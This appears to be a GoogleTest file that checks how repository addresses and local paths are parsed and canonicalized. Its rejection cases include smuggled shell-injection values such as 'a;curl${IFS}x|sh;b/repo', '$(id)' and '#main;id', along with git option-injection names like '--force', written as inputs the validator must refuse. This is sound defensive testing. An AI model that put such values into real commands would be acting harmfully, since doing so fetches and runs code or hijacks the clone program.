#include <gtest/gtest.h>

#include "builders/canonicalize.hpp"

using namespace kelvane::builders;

namespace {

// A bare owner/repo means GitHub. Prefixes and hosts match regardless of case and are lowered,
// while owner and repo keep their case. Repeated .git suffixes, trailing slashes and any #ref are
// dropped, and both ASCII and Unicode whitespace is trimmed from the ends.
TEST(BuilderAddress, AcceptedFormsGiveOneCanonicalAddress) {
    struct Case {
        std::string typed;
        const char* canonical;
        const char* owner;
        const char* repo;
        const char* service_host;
    };
    // For example, GitHub:owner/repo#main lowers the prefix to github and drops #main, giving
    // github:owner/repo on host github.com.
    const Case cases[] = {
        {"owner/repo", "github:owner/repo", "owner", "repo", "github.com"},
        {"owner/repo.git/", "github:owner/repo", "owner", "repo", "github.com"},
        {"owner/repo.git.git/", "github:owner/repo", "owner", "repo", "github.com"},
        {"GitHub:owner/repo#main", "github:owner/repo", "owner", "repo", "github.com"},
        {"gitlab:owner/repo", "gitlab:owner/repo", "owner", "repo", "gitlab.com"},
        {"GITLAB:owner/repo", "gitlab:owner/repo", "owner", "repo", "gitlab.com"},
        {"bitbucket:team/site", "bitbucket:team/site", "team", "site", "bitbucket.org"},
        {"https://github.com/owner/repo.git", "github:owner/repo", "owner", "repo", "github.com"},
        {"https://GitHub.com/owner/repo#v1.2", "github:owner/repo", "owner", "repo", "github.com"},
        {"https://gitlab.com/owner/repo/", "gitlab:owner/repo", "owner", "repo", "gitlab.com"},
        {"http://BITBUCKET.ORG/team/site", "bitbucket:team/site", "team", "site", "bitbucket.org"},
        {"Some_Org-1/my.repo_2", "github:Some_Org-1/my.repo_2", "Some_Org-1", "my.repo_2", "github.com"},
        {"owner/repo#release/2.x+build@1", "github:owner/repo", "owner", "repo", "github.com"},
        {"Owner/Repo", "github:Owner/Repo", "Owner", "Repo", "github.com"},
        {"  owner/repo\t\n", "github:owner/repo", "owner", "repo", "github.com"},
        {"\u00a0\u3000owner/repo\u2028", "github:owner/repo", "owner", "repo", "github.com"},
    };
    for (auto& c : cases) {
        auto url = parse_builder_address(c.typed);
        ASSERT_TRUE(url) << c.typed << ": " << url.error().message;
        EXPECT_EQ(url->canonical, c.canonical) << c.typed;
        EXPECT_EQ(url->owner, c.owner) << c.typed;
        EXPECT_EQ(url->repo, c.repo) << c.typed;
        EXPECT_EQ(url->service_host, c.service_host) << c.typed;
    }
}

// Only typed keeps the ref and the original prefix case, trimmed but otherwise untouched.
// canonical drops both.
TEST(BuilderAddress, TheRefStaysOnlyInTheAddressAsTyped) {
    auto url = parse_builder_address("  GitHub:owner/repo#release/2.x ");
    ASSERT_TRUE(url);
    EXPECT_EQ(url->canonical, "github:owner/repo");
    EXPECT_EQ(url->typed, "GitHub:owner/repo#release/2.x");
    auto plain = parse_builder_address("owner/repo");
    ASSERT_TRUE(plain);
    EXPECT_EQ(plain->typed, "owner/repo");
}

// Each fault yields a fixed message. When an address has several faults, the order of the checks
// decides which message is reported.
TEST(BuilderAddress, EachFaultHasItsMessage) {
    const std::pair<std::string, std::string> cases[] = {
        {"", "empty url"},
        {" \t\u2003 ", "empty url"},
        {"#main", "missing owner"},
        {"owner", "missing repo"},
        {"owner/", "missing repo"},
        {"/repo", "missing owner"},
        {".git", "missing owner"},
        {"owner/repo/tree/main", "invalid repo segment"},
        {"own er/repo", "invalid owner segment"},
        {"own\\er/repo", "invalid owner segment"},
        {"owner/re\tpo", "invalid repo segment"},
        {"owner/..", "invalid repo segment"},
        {"owner/.", "invalid repo segment"},
        {"./repo", "invalid owner segment"},
        {"../repo", "invalid owner segment"},
        {"..", "missing repo"},  // the empty repo is reported before the bad owner
        {"https://github.com", "malformed url"},
        {"https://github.com/", "missing owner"},
        {"https://github.com/owner", "missing repo"},
        {"https://example.com/owner/repo", "unknown host: example.com"},
        {"https://Example.COM/owner/repo", "unknown host: Example.COM"},
        {"https://github.com:443/owner/repo", "unknown host: github.com:443"},
        {"https://me@github.com/owner/repo", "unknown host: me@github.com"},
        {"svn:owner/repo", "unknown prefix: svn"},
        {"Own:er/repo#a", "unknown prefix: Own"},
        {"HTTPS://github.com/owner/repo", "unknown prefix: HTTPS"},
        {"gitlab:owner", "missing repo"},
        // Owner "https:": a colon is no name character.
        {"https:/owner/repo", "invalid owner segment"},
        {"https:owner/repo", "invalid owner segment"},
        {"caf\u00e9/repo", "invalid owner segment"},
        {"owner/r\u00e9po", "invalid repo segment"},
        // The address as typed reaches the clone program, and npx a shell.
        {"a;curl${IFS}x|sh;b/repo", "invalid owner segment"},
        {"owner/$(id)", "invalid repo segment"},
        {"owner/re`id`po", "invalid repo segment"},
        {"gitlab:o&wner/repo", "invalid owner segment"},
        {"https://github.com/owner/repo>x", "invalid repo segment"},
        {"owner/repo#main;id", "invalid ref"},
        {"owner/repo#main#x", "invalid ref"},
        {"GitHub:owner/repo#$(id)", "invalid ref"},
        {"https://github.com/owner/repo#'x'", "invalid ref"},
        {"owner;x/repo#main;id", "invalid owner segment"},  // the names are looked at first
        {"-v/repo", "invalid owner segment"},               // would reach the clone program as an option
        {"--force/repo", "invalid owner segment"},
        {std::string("a\0b/repo", 8), "invalid owner segment"},
    };
    // If an address is wrongly accepted, the failure message prints the canonical id it produced.
    for (auto& [typed, message] : cases) {
        auto url = parse_builder_address(typed);
        ASSERT_FALSE(url) << typed << " gave " << url->canonical;
        EXPECT_EQ(url.error().message, message) << typed;
    }
}

// Trailing slashes and .git are stripped before the split at the first slash. A third segment
// therefore stays inside repo, a/b here, and fails the segment check.
TEST(BuilderAddress, OwnerAndRepoSplitAtTheFirstSlash) {
    auto names = parse_owner_repo("owner/repo.git//");
    ASSERT_TRUE(names);
    EXPECT_EQ(names->owner, "owner");
    EXPECT_EQ(names->repo, "repo");
    auto nested = parse_owner_repo("owner/a/b");
    ASSERT_FALSE(nested);
    EXPECT_EQ(nested.error().message, "invalid repo segment");
}

// A segment may hold only ASCII letters, digits, dot, dash and underscore, and may not be exactly
// . or ... A leading dash passes here, so the address parser rejects dash-led owners with a check
// of its own.
TEST(BuilderAddress, ValidSegments) {
    for (std::string_view ok : {"a", "-x", "a.b", "...", "A-Z_0.9", "x--y__z"}) EXPECT_TRUE(valid_segment(ok)) << ok;
    for (std::string_view bad : {".",  "..",  "a b", "a\tb", "a\nb", "a\fb", "a\rb",  "a/b", "a\\b", "a:b", "caf\u00e9",
                                 "~",  "a;b", "$x",  "a|b",  "`x`",  "'x'",  "\"x\"", "*",   "a&b",  "(x)", "<x",
                                 "!x", "#x",  "%x",  "a=b",  "a+b",  "a@b",  "a,b",   "{x}", "[x]",  "?"})
        EXPECT_FALSE(valid_segment(bad)) << bad;
    // The explicit length keeps the embedded NUL inside the view instead of ending the string
    // there.
    EXPECT_FALSE(valid_segment(std::string_view("a\0b", 3)));
}

// Surrounding whitespace and trailing slashes are trimmed. Then every byte other than unreserved
// characters and slash becomes % plus two uppercase hex digits, one byte at a time. For example,
// café's two UTF-8 bytes give caf%C3%A9, and a raw 0xFF byte gives %FF.
TEST(LocalCanonicalAddress, PercentEncodesTheTrimmedAbsolutePath) {
    const std::pair<std::string, std::string> cases[] = {
        {"/Users/a/My Site/", "file:///Users/a/My%20Site"},
        {"/Users/a/b", "file:///Users/a/b"},
        {" /Users/a/b", "file:///Users/a/b"},
        {"/Users/a/b///", "file:///Users/a/b"},
        {"/srv/caf\u00e9", "file:///srv/caf%C3%A9"},
        {"/a-b_c.d~e/f", "file:///a-b_c.d~e/f"},
        {"/a+b#c?d%e:f", "file:///a%2Bb%23c%3Fd%25e%3Af"},
        {"/x\xff", "file:///x%FF"},
    };
    for (auto& [path, address] : cases) {
        auto got = canonicalize_local_path(path);
        ASSERT_TRUE(got) << path << ": " << got.error().message;
        EXPECT_EQ(*got, address) << path;
    }
    // A path that trims to nothing, such as / or spaces around a double slash, counts as empty. ~
    // is not expanded, so ~/site counts as relative.
    const std::pair<std::string, std::string> faults[] = {
        {"", "empty path"},
        {"/", "empty path"},
        {" // ", "empty path"},
        {"relative/dir", "path must be absolute"},
        {"~/site", "path must be absolute"},
    };
    for (auto& [path, message] : faults) {
        auto got = canonicalize_local_path(path);
        ASSERT_FALSE(got) << path;
        EXPECT_EQ(got.error().message, message) << path;
    }
}

}  // namespace
